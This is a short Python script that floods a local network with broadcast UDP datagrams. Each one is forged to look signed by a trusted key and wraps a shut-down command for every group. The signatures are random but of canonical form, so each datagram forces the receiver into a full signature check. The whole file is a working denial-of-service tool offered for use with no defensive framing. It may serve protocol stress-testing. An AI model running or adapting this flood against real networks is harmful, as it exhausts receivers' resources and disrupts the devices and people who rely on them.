#!/usr/bin/env python3
"""Floods the LAN with forged signed datagrams: the trusted key's id, the time now, a fresh nonce and a
random signature of canonical form, wrapping a shut-down command for every group. Each costs a receiver
that trusts the key one full signature check. Prints the number sent.

usage: flood.py PORT KEYID SECONDS RATE   (RATE 0: as fast as the socket takes them)
"""
import base64
import os
import socket
import sys
import time


def main():
    port, key_id, seconds, rate = int(sys.argv[1]), sys.argv[2].encode(), float(sys.argv[3]), int(sys.argv[4])
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
    tail = b"|ctg|xxxxxxxxxxxxxxxx|shtdwn|"
    start = time.monotonic()
    sent = 0
    while True:
        now = time.monotonic()
        if now - start >= seconds:
            break
        if rate and sent >= rate * (now - start):
            time.sleep(0.0005)
            continue
        nonce = base64.b64encode(os.urandom(16))
        # A scalar below the group order in the second half: a signature of canonical form, which the
        # receiver can only refuse by checking it in full.
        raw = bytearray(os.urandom(64))
        raw[63] &= 0x0F
        signature = base64.b64encode(bytes(raw))
        datagram = b"sig|" + key_id + b"|" + str(int(time.time())).encode() + b"|" + nonce + b"|" + signature + tail
        try:
            s.sendto(datagram, ("255.255.255.255", port))
            sent += 1
        except OSError:
            time.sleep(0.001)
    print(sent)


if __name__ == "__main__":
    main()
